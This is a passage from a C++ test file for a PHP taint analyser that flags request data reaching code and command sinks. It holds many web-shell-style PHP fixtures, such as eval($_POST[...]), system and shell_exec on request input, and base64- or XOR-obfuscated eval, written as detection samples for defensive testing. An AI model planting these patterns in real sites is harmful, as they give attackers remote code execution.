       Strength::kNone},
      {"input filter loop", "<?php foreach ($_GET as $k => $v) { $$k = addslashes($v); } echo $page;", Strength::kNone},
      {"template engine preg_replace /e without request data",
       "<?php $out = preg_replace('/\\{(\\w+)\\}/e', '$vars[\"\\\\1\"]', $tpl);", Strength::kNone},
      {"upload under a server-made name",
       "<?php $n = md5(uniqid()) . '.jpg'; move_uploaded_file($_FILES['f']['tmp_name'], 'up/' . $n);", Strength::kNone},
      {"escaped shell argument", "<?php exec('convert ' . escapeshellarg($_FILES['f']['name']) . ' out.png');",
       Strength::kNone},
      {"integer cast", "<?php $id = (int)$_GET['id']; eval('$x = ' . $id . ';');", Strength::kNone},
      {"include under a fixed directory", "<?php include 'lang/' . basename($_GET['l']) . '.php';", Strength::kNone},
      {"application editor", "<?php if (!defined('APP')) exit;\nfile_put_contents($_GET['file'], $_POST['body']);",
       Strength::kNone},
      {"sink names in comments and strings",
       "<?php // eval($_POST['x']) is dangerous\n$doc = 'never call system($_GET[c])'; echo $doc;", Strength::kNone},
      {"CLI arguments", "<?php exec('mysqldump ' . $_SERVER['argv'][1]);", Strength::kNone},
      {"includes of language files chosen by a cookie",
       "<?php $files = array(); $files[] = 'lang/' . $_COOKIE['lang'] . '.php';\n"
       "$files = array_merge($files, $more); foreach ($files as $f) { include $f; }",
       Strength::kNone},
      {"page router with a fixed extension", "<?php include($_GET['page'] . '.php');", Strength::kNone},
      {"function table kept in a request array by an encoder",
       "<?php $_GET['t'] = explode('|', 'strtoupper|trim'); $_GET['t'][0]('x');", Strength::kNone},
      {"fixed /e replacement that only formats", "<?php echo preg_replace('/\\s+/e', 'strtoupper(\"x\")', $_GET['q']);",
       Strength::kNone},
      {"notes saved under a request name with a fixed extension",
       "<?php file_put_contents('notes/' . $_POST['name'] . '.txt', $_POST['body']);", Strength::kNone},
      {"remote feed cached as data",
       "<?php $feed = file_get_contents('https://example.invalid/news.xml');\n"
       "file_put_contents(__DIR__ . '/cache/news.xml', $feed);",
       Strength::kNone},
      {"callable from a looked-up table", "<?php $cb = $handlers[$_POST['h']]; call_user_func($cb, $_POST);",
       Strength::kNone},
  });
}

// The tables check strength and rule; this test fixes the other fields, which tell a reader of the
// finding where to look.
TEST(PhpFlow, FindingNamesSourceSinkAndLine) {
  const Finding f = Analyze(Language::kPhp, "<?php\n$c = $_POST['cmd'];\n\nsystem($c);\n");
  EXPECT_EQ(f.strength, Strength::kBlack);
  // The source is the expression as written, key and quotes included, and not just the name of the
  // superglobal.
  EXPECT_EQ(f.source, "$_POST['cmd']");
  EXPECT_EQ(f.sink, "system");
  EXPECT_EQ(f.line, 4);
  // The offset counts bytes from 0 and points at the first letter of the sink's name. The text
  // before it is 6 bytes for the tag line, 20 for the assignment line and 1 for the empty line, so
  // the value is 27.
  EXPECT_EQ(f.offset, std::string("<?php\n$c = $_POST['cmd'];\n\n").size());
}

TEST(PhpFlow, HostileInputEndsBounded) {
  // Deep nesting, a long chain of concatenations, self-recursion and broken
  // bytes: each must end (bounded) without a crash.
  std::string deep = "<?php eval(";
  // The 20000 parentheses are never closed. A parser that descends one call per level without a
  // limit could use up its stack here.
  for (int i = 0; i < 20000; ++i) deep += "(";
  // Puts a request source at the deepest point, so that the nesting has something to report
  // underneath it. The verdict is left open; only coming back is required.
  deep += "$_POST['x']";
  std::string chain = "<?php $f = ";
  // Each pass adds eight bytes, 400,000 in all, and the empty literal added afterwards completes
  // the last concatenation. The expression is therefore valid PHP, and what it strains is the
  // folding of constants, not error recovery.
  for (int i = 0; i < 50000; ++i) chain += "chr(97).";
  chain += "'';";
  // f calls itself twice and has no case that ends, so following calls until they return would
  // never finish. The analysis must stop by its own limit or by noticing the repeated call.
  const std::string recursion = "<?php function f($x) { return f(f($x)); } eval(f($_GET['a']));";
  // Holds bytes that cannot form UTF-8, as well as a key that breaks off in the middle of a
  // character.
  std::string broken = "<?php $a = \"\xff\xfe\xc3\x28\"; eval($_POST['\xe2\x82']);";
  // The vector is built in the loop header and lives until the loop ends, so the references to its
  // strings stay valid throughout.
  for (const std::string& text : std::vector<std::string>{deep, chain, recursion, broken}) {
    // The result is dropped on purpose: for these four texts the point is that the call returns.
    const Finding f = Analyze(Language::kPhp, text);
    (void)f;
  }
  // Stopping early must not mean giving up. The argument of f comes from the request and its
  // result goes to eval, so the bounded analysis still has to reach black, although f never yields
  // a value when run.
  EXPECT_EQ(Analyze(Language::kPhp, recursion).strength, Strength::kBlack);
}

// Fixes the gate in both directions. A false means that a caller which asks first never analyses
// the script, so a wrong false hides a flow; a wrong true costs only the time of a parse. The
// false rows keep that cost down by showing words that look like sources or sinks without being
// used as such: a comment, an array key, a cast, SQL quotes, a constant's name.
TEST(PhpFlow, GateParsesOnlyWhatCanHoldAFlow) {
  // Local to this test, since the gate answers yes or no and has neither strength nor rule to
  // compare. There is no name field; the script itself identifies the row.
  struct GateCase {
    const char* code;
    // True means the gate must let the script through to the analysis. It says nothing about the
    // verdict that would follow.
    bool want;
  } cases[] = {
      {"<?php echo 'hello'; $x = strtolower($y);", false},
      {"<?php echo $_GET['q'];", false},                          // source, no sink
      {"<?php eval($code);", false},                              // sink, no source or marker
      {"<?php EVAL($_POST['x']);", true},                         // names compare without case
      {"<?php $f($_GET['a']);", true},                            // variable call
      {"<?php eval(gzinflate(base64_decode('...')));", true},     // code sink and obfuscation
      {"<?php $a = 'ev'.'al'; $a($b);", true},                   // split literal name
      {"<?php $a = ('#' ^ '|'); eval(${$a . 'POST'}[0]);", true},  // XORed literals with blanks
      {"<?php /* evaluate */ echo $_POST['x'];", false},         // a word, not a call
      {"<?php $ids = array_map('intval', $_POST['ids']);", false},           // harmless named callback
      {"<?php usort($_POST['rows'], function ($a, $b) { return $a <=> $b; });", false},  // closure
      {"<?php array_map('assert', $_POST);", true},                          // dangerous named callback
      {"<?php array_map('ass' . 'ert', $_POST);", true},                     // name put together
      {"<?php array_map($_GET['f'], $_POST);", true},                        // request-named callback
      {"<?php echo preg_replace('/a+/i', 'b', $_GET['x']);", false},         // pattern without /e
      {"<?php echo preg_replace('/a+/e', $_GET['x'], 'y');", true},          // pattern with /e
      {"<?php echo preg_replace($p, $_GET['x'], 'y');", true},               // pattern unknown
      {"<?php require_once ABSPATH . 'wp-load.php'; echo $_GET['a'];", false},  // constant include
      {"<?php $o = array('include' => $_GET['a']);", false},                 // a word in a key
      {"<?php include $_GET['page'];", true},                                // request include
      {"<?php $q = \"SELECT `id` FROM t WHERE a=\" . (int) $_GET['a'];", false},  // SQL name quotes
      {"<?php $o = `ls $_GET[d]`;", true},                                   // command quotes
      {"<?php $a = array(5 => 'MSG_USERAUTH_REQUEST'); exec($cmd);", false},  // a constant's name
      {"<?php eval(unpack_code($a, $b));", true},                            // eval of a built value
      {"<?php $db->createFunction('g', $_GET['f']);", true},                 // SQLite user function
      {"<?php (substr($n, 0, 1) . 'a')($_GET['c']);", true},                 // computed callee
      {"<?php $a = (int) ($_GET['a']) + (string)($b);", false},              // casts, not calls
      {"<?php forward_static_call_array($n, array($_REQUEST['q']));", true},  // more callback takers
      {"<?php array_udiff($a, array($_POST['q']), $cb);", true},
      // A small script that runs code and spells out names: its source may be built where no needle sees it.
      {"<?php $t = 'st_op'; $n = $t[2] . $t[4] . $t[3] . $t[0] . $t[1]; eval(${$n}['k']);", true},
      {"<?php $s = \"$\"; $s .= \"_PO\" . \"ST['k']\"; eval(\"return \" . $s . \";\");", true},
      {"<?php $f = 'Q5'^ABC; $f($x); eval($y);", true},
      {"<?php $row = $a[$i] . $b; eval($code);", false},  // no name spelt out of a table
  };
  // The script is streamed into the message because all the rows fail on this one line and would
  // otherwise look alike.
  for (const auto& c : cases) EXPECT_EQ(WorthParsing(Language::kPhp, c.code), c.want) << c.code;
}

// Legitimate-looking code of about `bytes` bytes: functions without sources or sinks.
std::string Filler(size_t bytes) {
  // Starts empty, so a request for 0 bytes returns an empty string.
  std::string text;
  // The size is tested before a whole function is added, so the result reaches at least the wanted
  // size and may run past it by part of a function. Filler(600) adds functions of 71 bytes while
  // the numbers have one digit: eight make 568, the ninth ends at 639. Numbering restarts at 0 in
  // each call, so a script with two fillers declares some names twice; that does no harm as the
  // text is analysed and not run.
  for (int i = 0; text.size() < bytes; ++i)
    text += "function helper_" + std::to_string(i) + "($value) {\n  return strtolower(trim($value)) . '" +
            std::to_string(i) + "';\n}\n";
  return text;
}

// Counts newlines, so for text that ends in one it gives the number of complete lines. Whatever is
// appended then starts on line LineCount + 1.
int LineCount(const std::string& text) { return static_cast<int>(std::count(text.begin(), text.end(), '\n')); }

// Covers both entry points on large input: WorthParsing, which must weigh how far apart source and
// sink are, and Analyze, which must turn places inside a part of the file back into places in the
// whole.
TEST(PhpFlow, LargeFilesAreReadAroundTheirCandidates) {
  // A large file is parsed only around a request source and a sink that lie
  // close together: a far-apart pair is no reason to parse, a near one inside
  // is found with its true line and offset.
  const std::string head = "<?php\n" + Filler(20000);
  // Source and callback call are some 2000 bytes apart, and no variable links them: $q is never
  // used again, and array_map gets two unknown names. The filler in head adds size but no further
  // candidate.
  const std::string far = head + "$q = $_GET['q'];\n" + Filler(2000) + "$out = array_map($cb, $rows);\n";
  EXPECT_FALSE(WorthParsing(Language::kPhp, far));
  // The near counterpart: 639 bytes lie between the read and the call $cb($q), and this time the
  // request value is the argument. Together the two checks enclose the distance at which the gate
  // changes its mind.
  EXPECT_TRUE(WorthParsing(Language::kPhp, "<?php\n$q = $_GET['q'];\n" + Filler(600) + "$cb($q);\n"));

  // Two lines, with the sink on the second, so that the line of the source and the line of the
  // sink give different numbers below.
  const std::string shell = "$c = $_POST['c'];\n@eval($c);\n";
  // Filler stands on both sides, so neither the start nor the end of the file is near the flow. An
  // analysis that looked just at the head or the tail would miss it.
  const std::string injected = head + shell + Filler(20000);
  const Finding f = Analyze(Language::kPhp, injected);
  EXPECT_EQ(f.strength, Strength::kBlack) << Describe(f);
  EXPECT_EQ(f.sink, "eval");
  // head ends in a newline, so its lines are complete: the assignment is on line LineCount(head) +
  // 1 and the eval one further down. A line counted from the start of a parsed part would be far
  // smaller.
  EXPECT_EQ(f.line, LineCount(head) + 2);
  // The filler never contains the letters eval, so the first match is the sink itself. The offset
  // wanted is that of the name, one byte after the @ in front of it.
  EXPECT_EQ(f.offset, injected.find("eval") );

  // A span that would end inside a doc comment runs on to its end: cut off,
  // the comment's `$_FILES` would be parsed as a command in backticks.
  const std::string doc = head + "function page() {\n  return filter_var($_GET['n'], FILTER_VALIDATE_INT);\n}\n" +
                          std::string(900, '\n') + "/**\n * Takes an element of `$_FILES`.\n" +
                          std::string(3000, ' ') + "\n */\n" + Filler(3000);
  // The request value in the code goes through filter_var with an integer filter and is only
  // returned, so nothing but a misread comment could raise the verdict. The second Analyze call
  // sits in the failure message and runs only if the check fails.
  EXPECT_EQ(Analyze(Language::kPhp, doc).strength, Strength::kNone) << Describe(Analyze(Language::kPhp, doc));
}

// The opposite risk to the test before: looking only around close pairs would lose flows whose
// ends lie far apart. For two of the scripts just the gate is checked, and for the others the
// verdict of Analyze.
TEST(PhpFlow, LargeFilesAreReadWholeWhenAFlowCanSpanThem) {
  // Request data and a command sink far apart, through a helper function;
  // request data spread into variables; code unpacked from a literal longer
  // than any window around its eval.
  const std::string helper = "<?php\n$cmd = $_POST['cmd'];\n" + Filler(20000) +
                             "function run($c) { return shell_exec($c); }\necho run($cmd);\n";
  EXPECT_EQ(Analyze(Language::kPhp, helper).strength, Strength::kBlack) << Describe(Analyze(Language::kPhp, helper));
  const std::string header = "<?php\n$ip = getenv('HTTP_CLIENT_IP');\n" + Filler(20000) +
                             "function keep($d) { exec($cmd); $f = fopen('/tmp/x', 'a'); fwrite($f, $d); }\n";
  // The source is a request header read through getenv, not a superglobal. Only the gate is asked,
  // as the question is whether the far-apart pair gets the file parsed; no verdict is claimed for
  // it.
  EXPECT_TRUE(WorthParsing(Language::kPhp, header));
  const std::string spread = "<?php\nextract($_REQUEST);\n" + Filler(20000) + "include $page;\n";
  // extract can create a variable of any name, so $page may come from the request though no
  // assignment to it is visible. That makes the distance between extract and include meaningless
  // to the gate.
  EXPECT_TRUE(WorthParsing(Language::kPhp, spread));
  // base64 of "eval($_POST['z']);" behind a long run of padding comments in the packed code.
  std::string packed_code = "/*" + std::string(6000, 'x') + "*/eval($_POST['z']);";
  // The standard base64 characters, each at the index it stands for, so a value of 6 bits can be
  // used directly as a subscript.
  static const char* kAlphabet = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
  std::string base64;
  // Encodes three bytes at a time into four characters. The packed code is 6022 bytes long: 2007
  // full groups and one last byte, so 2008 passes give 8032 characters. Doing it here lets the
  // test state the code in plain text and choose the length of the padding freely.
  for (size_t i = 0; i < packed_code.size(); i += 3) {
    // The cast keeps a byte from 0x80 up from being widened as a negative number, which would set
    // bits outside its own place. The first byte takes bits 16 to 23 of the group.
    uint32_t v = static_cast<uint8_t>(packed_code[i]) << 16;
    // In a short last group the missing bytes stay zero, and the index must not be used beyond the
    // end. The two tests are separate since a group can lack one byte or two.
    if (i + 1 < packed_code.size()) v |= static_cast<uint8_t>(packed_code[i + 1]) << 8;
    if (i + 2 < packed_code.size()) v |= static_cast<uint8_t>(packed_code[i + 2]);
    // Takes the highest 6 of the 24 bits first. For the last group, a lone semicolon of value 59,
    // the first two characters have the indexes 59 >> 2 = 14 and (59 << 4) & 63 = 48, the letters
    // O and w.
    base64 += kAlphabet[(v >> 18) & 63];
    base64 += kAlphabet[(v >> 12) & 63];
    // The third character carries bits of the second byte and the fourth those of the third byte,
    // so each is replaced by '=' when its byte is absent. The last group here becomes "Ow==".
    base64 += i + 1 < packed_code.size() ? kAlphabet[(v >> 6) & 63] : '=';
    base64 += i + 2 < packed_code.size() ? kAlphabet[v & 63] : '=';
  }
  // The literal alone is longer than 8000 characters, and the eval stands before it. Reading a
  // short stretch behind the eval would cut the literal off and leave nothing to decode.
  const std::string packed = "<?php\neval(base64_decode('" + base64 + "'));\n" + Filler(20000);
  // Black takes three steps: find the whole literal, decode it, and analyse the result, where eval
  // of $_POST['z'] comes after the 6000-character comment. Failing at the last step would leave
  // just an eval of unpacked code, which the suspicious table grades lower.
  EXPECT_EQ(Analyze(Language::kPhp, packed).strength, Strength::kBlack) << Describe(Analyze(Language::kPhp, packed));
  // The same with the decoder's name in escapes, called through a variable.
  const std::string escaped = "<?php\n$d = \"\\x62\\141se64_decode\";\n@eval($d(\"" + base64 + "\"));\n" + Filler(20000);
  // In a double-quoted PHP string \x62 is the letter b and \141, in octal, is a, so $d holds
  // base64_decode. The name must be folded first, and only then can the call $d(...) be recognised
  // as a decoder and its long argument unpacked as before.
  EXPECT_EQ(Analyze(Language::kPhp, escaped).strength, Strength::kBlack) << Describe(Analyze(Language::kPhp, escaped));
}

}  // namespace
}  // namespace qx::flow
